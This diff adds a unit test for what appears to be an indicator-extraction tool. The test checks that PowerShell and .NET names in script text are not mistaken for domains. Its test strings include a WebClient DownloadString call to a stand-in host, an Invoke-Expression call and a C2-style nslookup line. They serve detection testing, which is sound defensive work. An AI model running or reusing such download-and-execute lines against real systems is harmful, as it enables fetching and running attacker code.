@@ -81,6 +81,29 @@ TEST(IndicatorsTest, DomainsNeedAKnownTopLevelDomainAndAreNotDotNetNames) {
     });
 }
 
+// What a script's raw text says is a name in code, not a host: each case as scripts write it,
+// the real host beside it still found.
+TEST(IndicatorsTest, NamesInCodeAreNoDomains) {
+    Check({
+        {"(New-Object System.Net.WebClient).DownloadString('http://evil.example.com/a')",
+         {{"url", "http://evil.example.com/a"}, {"domain", "evil.example.com"}}},
+        {"$t = [System.IO.File]::ReadAllText($p) ; [IO.File]::WriteAllBytes($p, $b)", {}},
+        {"sYsTeM.nEt.WeBcLiEnT ; SYSTEM.NET.WEBCLIENT ; System.Net.WebClient", {}},
+        // Scoped variables and drives, escaped words, members of the object at hand.
+        {"$env:computername.name ; ${env:userdomain}.info ; $script:cfg.host ; $using:x.co", {}},
+        {"io.fi`le ; n`et.webcl`ient.co ; `io.info", {}},
+        {"this.host = host; this.name = name;", {}},
+        // Members and SQL columns named name or int; version strings.
+        {"SELECT t.name, c.name FROM sys.tables t ; $user.name ; x.int", {}},
+        {"version = '1.2.3.dev' ; v = 1.0.cc", {}},
+        {"[Net.ServicePointManager]::SecurityProtocol = [Net.SecurityProtocolType]::Tls12", {}},
+        {"Microsoft.PowerShell.Utility\\Invoke-Expression $c", {}},
+        // Hosts next to such names: a scope that is no variable's, a numbered host.
+        {"nslookup c2:evil.example.net ; ping 163.com", {{"domain", "evil.example.net"}, {"domain", "163.com"}}},
+        {"Get-ADUser -Server dc01.corp.local", {{"domain", "dc01.corp.local"}}},
+    });
+}
+
 TEST(IndicatorsTest, WindowsAndUncPaths) {
     Check({
         {"$logdir = 'C:\\ProgramData\\Contoso\\Logs'", {{"path", "C:\\ProgramData\\Contoso\\Logs"}}},
